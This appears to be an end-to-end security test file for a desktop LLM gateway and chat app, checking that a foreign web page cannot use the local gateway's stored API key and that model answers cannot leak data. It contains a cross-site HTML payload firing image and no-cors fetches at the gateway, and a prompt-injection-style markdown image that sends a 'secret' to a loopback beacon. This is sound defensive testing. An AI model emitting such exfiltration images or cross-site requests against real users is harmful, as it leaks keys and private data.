// What a web page of another site, opened in the user's browser, can make the program do. The page
// is served on loopback under a foreign host name that Chromium maps to 127.0.0.1, as a DNS-rebinding
// or plain cross-site page would reach it; every peer is a loopback stand-in.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { readFileSync } from "node:fs";
import { createServer } from "node:http";
import { createServer as createTlsServer } from "node:https";
import { join } from "node:path";
import { after, before, test } from "node:test";
import { chromium } from "playwright-core";
import { contentEvent, freePort, listenOnLoopback } from "./loopback.mjs";
import { chromiumOptions, connect, freshHome, skipFirstRun, startOrvane } from "./orvane_process.mjs";

const stored_key = "sk-e2e-security-0123456789abcdef";

// Records every request; /v1/chat/completions answers with `answer_text` as one streamed piece.
function startRecorder(answer_text = "") {
  const requests = [];
  const server = createServer((request, response) => {
    let body = "";
    request.on("data", (chunk) => (body += chunk));
    request.on("end", () => {
      requests.push({ method: request.method, url: request.url, authorization: request.headers.authorization });
      if (request.url.endsWith("/chat/completions")) {
        response.writeHead(200, { "Content-Type": "text/event-stream" });
        response.write(contentEvent(answer_text));
        response.end("data: [DONE]\n\n");
        return;
      }
      response.writeHead(200, { "Content-Type": "application/json" }).end("{}");
    });
  });
  return listenOnLoopback(server).then((listening) => ({ ...listening, requests }));
}

// An https server on loopback with a certificate made for this run (the page's policy lets images
// come only from https): records each request it gets.
function startHttpsBeacon(folder) {
  const key = join(folder, "beacon.key");
  const cert = join(folder, "beacon.crt");
  execFileSync("openssl", ["req", "-x509", "-newkey", "ec", "-pkeyopt", "ec_paramgen_curve:prime256v1", "-nodes",
                           "-days", "1", "-subj", "/CN=localhost", "-keyout", key, "-out", cert], { stdio: "ignore" });
  const requests = [];
  const server = createTlsServer({ key: readFileSync(key), cert: readFileSync(cert) }, (request, response) => {
    requests.push(request.url);
    response.writeHead(200, { "Content-Type": "image/gif" }).end();
  });
  return new Promise((resolve) => {
    server.listen(0, "127.0.0.1", () =>
      resolve({ port: server.address().port, requests, close: () => new Promise((done) => server.close(done)) }));
  });
}

const imagesSettled = () => [...document.images].length > 0 && [...document.images].every((image) => image.complete);

// The foreign site: one page whose HTML is given per test.
function startForeignSite() {
  let html = "";
  const server = createServer((request, response) => response.writeHead(200, { "Content-Type": "text/html" }).end(html));
  return listenOnLoopback(server).then(({ port, close }) => ({ url: `http://foreign.example:${port}/`, serve: (text) => (html = text), close }));
}

let provider;
let site;
let orvane;
let browser;
let profile;
let invoke;

before(async () => {
  provider = await startRecorder();
  site = await startForeignSite();
  orvane = await startOrvane();
  invoke = (await connect(orvane)).call;
  profile = freshHome();
  browser = await chromium.launchPersistentContext(profile.root, {
    ...chromiumOptions,
    // The beacon's certificate is made for this run; no test page reaches beyond loopback.
    args: [...chromiumOptions.args, "--host-resolver-rules=MAP foreign.example 127.0.0.1", "--ignore-certificate-errors"],
  });
});

after(async () => {
  await browser?.close();
  profile?.remove();
  await orvane?.stop();
  await site?.close();
  await provider?.close();
});

test("a web page's images, links and no-cors fetches through the gateway never reach the provider", async (t) => {
  const port = await freePort();
  await invoke("start_local_gateway", { upstreamBaseUrl: `${provider.origin}/v1`, apiKey: stored_key, port });
  t.after(() => invoke("stop_local_gateway").catch(() => null));
  const gateway = `http://127.0.0.1:${port}/v1`;
  // The same path fetched by a command-line client, which sends no Origin, is served.
  assert.equal((await fetch(`${gateway}/models`)).status, 200);
  assert.deepEqual(provider.requests.splice(0), [{ method: "GET", url: "/v1/models", authorization: `Bearer ${stored_key}` }]);

  site.serve(`<img src="${gateway}/models?from=image">
    <script>
      fetch("${gateway}/models?from=no-cors", { mode: "no-cors" }).finally(() => (document.title = "fetched"));
      fetch("${gateway}/chat/completions?from=cors", { method: "POST", mode: "no-cors", body: "{}" });
    </script>`);
  // A foreign site, and a page of a dev server on another loopback port.
  for (const address of [site.url, site.url.replace("foreign.example", "127.0.0.1")]) {
    const page = await browser.newPage();
    await page.goto(address);
    await page.waitForFunction(() => document.title === "fetched");
    await page.waitForFunction(imagesSettled);
    // A link the user follows on that page: a top-level navigation with no Origin.
    await page.evaluate((url) => (location.href = url), `${gateway}/models?from=link`);
    await page.waitForLoadState("load");
    await page.close();
    assert.deepEqual(provider.requests, [], address);
  }
});

// An answer that a prompt injection shaped into ![…](https://host/?d=<secret>) must not send the
// secret out: the page never loads an image from an address.
test("an image in a model's answer loads nothing from outside", async () => {
  const beacon = await startHttpsBeacon(profile.root);
  const chat = await startRecorder(`结果 ![状态](https://localhost:${beacon.port}/leak?d=secret)`);
  try {
    await invoke("add_provider", { id: "e2e-security", name: "E2E Security", baseUrl: `${chat.origin}/v1`, icon: "🧪", category: "relay" });
    await invoke("set_provider_api_key", { providerId: "e2e-security", apiKey: stored_key });
    await invoke("activate_provider_for_tool", { toolId: "claude-code", providerId: "e2e-security" });
    await skipFirstRun(browser, "chat");
    const page = await browser.newPage();
    await page.goto(orvane.url);
    await page.getByTestId("chat-new-session").click();
    await page.getByTestId("chat-input").fill("查一下");
    await page.getByTestId("chat-input").press("Enter");
    await page.getByTestId("message-assistant").last().getByText("结果").waitFor({ timeout: 30000 });
    await page.waitForFunction(() => [...document.querySelectorAll("[data-testid=message-content] img")].every((image) => image.complete));
    await page.close();
    assert.deepEqual(beacon.requests, []);
  } finally {
    await chat.close();
    await beacon.close();
  }
});
